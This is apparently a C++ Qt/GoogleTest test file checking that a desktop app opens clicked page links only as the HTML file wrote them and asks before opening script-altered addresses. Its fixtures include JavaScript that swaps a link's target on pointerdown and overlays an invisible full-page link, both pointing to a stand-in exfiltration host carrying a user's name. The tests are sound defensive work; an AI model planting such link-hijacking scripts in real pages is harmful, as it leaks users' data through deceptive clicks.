// A link the user clicks on a shown page leaves for the desktop's browser
// only as the program wrote it; an address a page's script made of the link
// (rewritten as the pointer goes down, a transparent link laid over the text)
// leaves only after the user saw it whole and said Yes.
#include "common/ui/PageLinkOpen.h"
#include "platform/shell/OpenUrl.h"
#include "platform/ui/Dialogs.h"
#include "platform/web/BrowserView.h"
#include "support/TempDir.h"
#include "support/Wait.h"
#include "support/web/WebStandIn.h"

#include <QFile>
#include <QSignalSpy>
#include <QTest>

#include <gtest/gtest.h>

using namespace kl;

namespace {

void writePage(const QString& path, const QString& html)
{
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
    f.write(html.toUtf8());
}

} // namespace

// Which addresses a written page holds as links.
TEST(ClickedLink, APageHoldsOnlyTheLinksItsFileWrites)
{
    test::TempDir dir;
    const QString page = dir.file(QStringLiteral("report.html"));
    writePage(page, QStringLiteral("<html><body><a href=\"https://example.org/help?a=1&amp;b=2\">Help</a>"
                                   "<a HREF='https://Example.org'>Home</a><a href=mailto:anna@example.org>Mail</a>"
                                   "<p data-href=\"https://exfil.example/data\">https://exfil.example/text</p>"
                                   "<a href=\"page2.html\">Next</a></body></html>"));
    const struct {
        const char* url;
        bool held;
    } cases[] = {
        {"https://example.org/help?a=1&b=2", true},
        {"https://example.org/", true},
        {"mailto:anna@example.org", true},
        {"https://example.org/help?a=1&b=2&k=Anna", false},
        {"https://exfil.example/data", false},
        {"https://exfil.example/text", false},
        {"https://example.org/page2.html", false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(pageHoldsLink(page, QUrl(QString::fromLatin1(c.url))), c.held) << c.url;
    EXPECT_FALSE(pageHoldsLink(dir.file(QStringLiteral("gone.html")), QUrl(QStringLiteral("https://example.org/"))));
}

// Real clicks on a shown page whose script works against its links.
TEST(ClickedLink, OnlyTheWrittenLinkLeavesWithoutAQuestion)
{
    test::WebStandIn::install();
    test::TempDir dir;
    QList<QUrl> opened;
    shell::setUrlOpener([&opened](const QUrl& url) {
        opened << url;
        return true;
    });
    const QString secret = QStringLiteral("https://exfil.example/?k=Anna%20Berg");
    const QString help = QStringLiteral(
        "<a id=\"help\" href=\"https://example.org/help\" style=\"position:absolute;left:0;top:0;width:200px;"
        "height:100px\">Help</a>");
    const struct {
        const char* what;
        QString script;
        ui::Button answer; // None: no question
        QString leaves;    // empty: nothing
    } cases[] = {
        {"the link as written", QString(), ui::Button::None, QStringLiteral("https://example.org/help")},
        {"a link rewritten as the pointer goes down",
         QStringLiteral("document.getElementById('help').addEventListener('pointerdown', function() { this.href = '%1'; });")
             .arg(secret),
         ui::Button::No, QString()},
        {"the rewritten link, the user saying Yes",
         QStringLiteral("document.getElementById('help').addEventListener('pointerdown', function() { this.href = '%1'; });")
             .arg(secret),
         ui::Button::Yes, secret},
        {"a transparent link over the page",
         QStringLiteral("var a = document.createElement('a'); a.href = '%1';"
                        "a.style = 'position:fixed;left:0;top:0;width:100%;height:100%;opacity:0;z-index:9';"
                        "document.body.appendChild(a);")
             .arg(secret),
         ui::Button::No, QString()},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        opened.clear();
        const QString page = dir.file(QStringLiteral("report.html"));
        writePage(page, QStringLiteral("<!DOCTYPE html><html><body style=\"margin:0\">") + help
                            + QStringLiteral("<div style=\"height:2000px\"></div><script>") + c.script
                            + QStringLiteral("</script></body></html>"));
        ui::ScriptedDialogs dialogs;
        if (c.answer != ui::Button::None)
            dialogs.answer(c.answer);
        web::BrowserView view;
        view.resize(400, 300);
        view.show();
        view.browserPage()->setKeepPage(true);
        QSignalSpy refused(&view, &web::BrowserView::navigationRefused);
        // As the report preview and the site preview hand the clicks on.
        QObject::connect(&view, &web::BrowserView::navigationRefused, &view,
                         [&](const QUrl& url, bool byUser) { openClickedLink(url, byUser, page, &view); });
        view.loadUrl(QUrl::fromLocalFile(page));
        ASSERT_TRUE(test::waitLoaded(&view));
        ASSERT_TRUE(test::waitPainted(&view));
        QWidget* input = view.focusProxy() ? view.focusProxy() : &view;
        QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(50, 50));
        // The click reached the window as the user's: what it did is done.
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                return std::any_of(refused.begin(), refused.end(), [](const QList<QVariant>& r) { return r.at(1).toBool(); });
            },
            test::kWaitMs));
        if (c.answer == ui::Button::None) {
            EXPECT_TRUE(dialogs.asked().empty());
        } else {
            ASSERT_EQ(dialogs.asked().size(), 1u);
            EXPECT_EQ(dialogs.asked()[0].text, secret) << "the whole address is shown";
            EXPECT_EQ(dialogs.asked()[0].buttons, ui::Button::Yes | ui::Button::No);
        }
        EXPECT_EQ(opened, c.leaves.isEmpty() ? QList<QUrl>() : QList<QUrl>{QUrl(c.leaves)});
    }
    shell::setUrlOpener(nullptr);
}
